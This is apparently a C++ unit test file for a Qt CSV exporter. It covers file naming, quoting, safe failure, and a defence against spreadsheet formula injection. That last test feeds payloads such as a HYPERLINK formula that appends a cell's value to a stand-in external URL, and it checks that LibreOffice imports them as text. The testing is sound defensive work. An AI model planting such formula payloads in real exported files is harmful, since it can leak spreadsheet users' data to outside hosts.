/*
 * Tests GridCsv, which writes a StringGrid as a Windows-1251, semicolon-separated file and reports
 * progress in percent. It checks the name rule that adds ".csv", the line layout of header and
 * rows, and quoting of cells with separators, quotes or line breaks. It also checks that a failed
 * export keeps the previous file and leaves no other file behind. The last case lets a headless
 * LibreOffice Calc import the file, showing that cells starting like formulas arrive as text while
 * signed numbers stay numbers.
 */
#include "views/GridCsv.h"
#include "ViewsFixture.h"

#include <QDir>
#include <QFile>
#include <QFileInfo>
#include <QProcess>
#include <QRegularExpression>
#include <QStringDecoder>
#include <QTemporaryDir>
#include <QXmlStreamReader>

#include <gtest/gtest.h>

namespace {

// The check looks for a dot anywhere in the chosen path, not only in the last part.
TEST(GridCsv, ANameWithoutAnyDotGetsTheCsvExtension) {
    const struct {
        const char* chosen;
        const char* written;
    } cases[] = {
        {"/home/op/containers", "/home/op/containers.csv"},
        {"/home/op/list.txt", "/home/op/list.txt"},
        {"/home/op/list.csv", "/home/op/list.csv"},
        // The dot of a folder counts: nothing is appended.
        {"/home/op.d/list", "/home/op.d/list"},
    };
    for (const auto& c : cases)
        EXPECT_EQ(GridCsv::fileNameFor(QString::fromUtf8(c.chosen)), QString::fromUtf8(c.written))
            << c.chosen;
}

// GridCsv::write returns an error text, empty on success; the callback collects every percentage
// it reports.
class GridCsvFile : public ::testing::Test {
protected:
    QString write(const StringGrid& grid) {
        failure = GridCsv::write(grid, file, [this](int percent) { percents << percent; });
        return failure;
    }

    QTemporaryDir dir;
    QString file = dir.filePath(QStringLiteral("out.csv"));
    QString failure;
    QList<int> percents;
};

TEST_F(GridCsvFile, HeaderAndEmptyRowAreTwoLinesOfSeparators) {
    // Two rows give two reports, 0 and 50; 100 is never reported here.
    StringGrid grid(3);
    grid.appendRow({QStringLiteral("№"), QStringLiteral("Вес нетто"), QStringLiteral("Цена")});
    grid.appendRow({});
    ASSERT_EQ(write(grid), QString());
    QStringDecoder cp1251("windows-1251");
    // Every cell, the last one too, is followed by ";", so three empty cells still make ";;;", and
    // each line ends in CRLF.
    EXPECT_EQ(QString(cp1251.decode(fileBytes(file))), QStringLiteral("№;Вес нетто;Цена;\r\n;;;\r\n"));
    EXPECT_EQ(percents, (QList<int>{0, 50}));
}

// The grid is six columns wide, so the two-cell header row is padded with empty cells.
TEST_F(GridCsvFile, CellsWithSeparatorsQuotesOrLineBreaksReadBackCellForCell) {
    const QStringList cells = {QStringLiteral("1,25"),
                               QStringLiteral("паллета; верхний ряд"),
                               QStringLiteral("сорт \"Экстра\""),
                               QStringLiteral("строка 1\r\nстрока 2"),
                               QStringLiteral("только\nLF"),
                               QStringLiteral("\"")};
    StringGrid grid(cells.size());
    grid.appendRow({QStringLiteral("Вес"), QStringLiteral("Примечание")});
    grid.appendRow(cells);
    ASSERT_EQ(write(grid), QString());

    const QList<QStringList> rows = readCsv(file);
    ASSERT_EQ(rows.size(), 2);
    // Every cell is followed by ";", so a reader sees one more, empty cell at the end of each line.
    EXPECT_EQ(rows.at(0),
              (QStringList{QStringLiteral("Вес"), QStringLiteral("Примечание"), {}, {}, {}, {}, {}}));
    EXPECT_EQ(rows.at(1), cells + QStringList{QString()});
    // Cells without those characters are written exactly as shown.
    QStringDecoder cp1251("windows-1251");
    const QString text = cp1251.decode(fileBytes(file));
    // "1,25" holds a comma but no ";", so it is written bare, while a cell with ";" is put in
    // quotes.
    EXPECT_TRUE(text.startsWith(QStringLiteral("Вес;Примечание;;;;;\r\n1,25;\"паллета; верхний ряд\";")))
        << text.toStdString();
}

// The earlier file is written and closed in its own block before the export tries to replace it.
TEST_F(GridCsvFile, AFailedWriteLeavesTheEarlierFileAsItWas) {
    {
        QFile earlier(file);
        ASSERT_TRUE(earlier.open(QIODevice::WriteOnly));
        earlier.write("earlier export\r\n");
    }
    StringGrid grid(1);
    grid.appendRow({QStringLiteral("Имя товара")});
    for (int r = 0; r < 100; ++r)
        grid.appendRow({QStringLiteral("товар %1").arg(r)});
    // A text the code page cannot hold stops the export half-way.
    grid.appendRow({QStringLiteral("товар 中")});
    EXPECT_NE(write(grid), QString());
    EXPECT_EQ(fileBytes(file), QByteArray("earlier export\r\n"));
    // Only out.csv remains in the folder, so no half-written file is left after the failure.
    EXPECT_EQ(QDir(dir.path()).entryList(QDir::Files), QStringList{QStringLiteral("out.csv")});

    // An export into a folder that does not exist also reports an error.
    file = dir.filePath(QStringLiteral("no such folder/out.csv"));
    EXPECT_NE(write(grid), QString());
}

// Spaces and line breaks are dropped on both sides, since the spreadsheet's text carries its own
// layout whitespace.
QString withoutSpaces(QString text) {
    return text.remove(QRegularExpression(QStringLiteral("\\s")));
}

// A cell as a spreadsheet took it from the CSV: its kind ("string", "float"…), and whether it became a
// formula.
struct SheetCell {
    // Empty when the cell has no office:value-type attribute.
    QString kind;
    bool formula = false;
    QString text;
};

// The first row of the CSV file as LibreOffice Calc imports it (";" between cells, quotes around text,
// character set 34 = Windows-1251, English number formats), read from the flat spreadsheet file it
// converts the CSV to.
QList<SheetCell> importedBySpreadsheet(const QString& csv, const QString& workDir) {
    // The profile goes under workDir, so the conversion never touches a user's own profile.
    QProcess office;
    office.start(QStringLiteral(SOFFICE_PROGRAM),
                 {QStringLiteral("-env:UserInstallation=file://%1/profile").arg(workDir),
                  QStringLiteral("--headless"), QStringLiteral("--infilter=CSV:59,34,34,1,,1033"),
                  QStringLiteral("--convert-to"), QStringLiteral("fods"), QStringLiteral("--outdir"), workDir,
                  csv});
    // A timeout of 120 seconds, a non-zero exit or a missing .fods file all give an empty list,
    // which the caller's size check reports.
    if (!office.waitForFinished(120000) || office.exitCode() != 0)
        return {};
    QFile converted(QDir(workDir).filePath(QFileInfo(csv).completeBaseName() + QStringLiteral(".fods")));
    if (!converted.open(QIODevice::ReadOnly))
        return {};
    QList<SheetCell> cells;
    QXmlStreamReader xml(&converted);
    // Reading stops at the end of the first table-row, so only the first CSV line is collected.
    while (!xml.atEnd()) {
        xml.readNext();
        if (xml.isEndElement() && xml.name() == u"table-row")
            break;
        if (!xml.isStartElement() || xml.name() != u"table-cell")
            continue;
        const QXmlStreamAttributes attributes = xml.attributes();
        SheetCell cell;
        cell.kind = attributes.value(QStringLiteral("office:value-type")).toString();
        cell.formula = attributes.hasAttribute(QStringLiteral("table:formula"));
        cell.text = xml.readElementText(QXmlStreamReader::IncludeChildElements);
        cells << cell;
    }
    return cells;
}

// Leading "=", "+", "-", "@", tab or CR must not make a formula, but "-0.512", "+7" and "1.250"
// must still import as numbers.
TEST_F(GridCsvFile, CellsThatWouldRunAsFormulasReachTheSpreadsheetAsTextAndNumbersAsNumbers) {
    const struct {
        const char* name;
        QString shown;
        const char* kind;
    } cases[] = {
        {"equals sign", QStringLiteral("=HYPERLINK(\"http://example.invalid/?\"&A1;\"Сыр\")"), "string"},
        {"plus", QStringLiteral("+A1*10"), "string"},
        {"minus", QStringLiteral("-A1+1"), "string"},
        {"at sign", QStringLiteral("@SUM(A1:A2)"), "string"},
        {"tab", QStringLiteral("\t=1+2"), "string"},
        {"carriage return", QStringLiteral("\r=1+2"), "string"},
        {"negative weight", QStringLiteral("-0.512"), "float"},
        {"signed count", QStringLiteral("+7"), "float"},
        {"plain weight", QStringLiteral("1.250"), "float"},
    };
    // All nine cases go into one row, one column each, matching the first-row-only reader.
    StringGrid grid(int(std::size(cases)));
    QStringList row;
    for (const auto& c : cases)
        row << c.shown;
    grid.appendRow(row);
    ASSERT_EQ(write(grid), QString());

    const QList<SheetCell> cells = importedBySpreadsheet(file, dir.path());
    // At least as many cells as cases are required; the converter may list more.
    ASSERT_GE(cells.size(), qsizetype(std::size(cases))) << "LibreOffice did not convert the file";
    for (size_t i = 0; i < std::size(cases); ++i) {
        SCOPED_TRACE(cases[i].name);
        const SheetCell& cell = cells.at(qsizetype(i));
        EXPECT_FALSE(cell.formula) << cell.text.toStdString();
        EXPECT_EQ(cell.kind, QString::fromLatin1(cases[i].kind)) << cell.text.toStdString();
        // What the operator saw is all there, after the apostrophe that keeps it text (the file's layout
        // and the line break a CR becomes aside).
        if (cell.kind == u"string") {
            // Text cells must show the operator's text in full, behind the apostrophe that marks
            // it as text.
            EXPECT_EQ(withoutSpaces(cell.text), QLatin1Char('\'') + withoutSpaces(cases[i].shown));
        }
    }
}

} // namespace
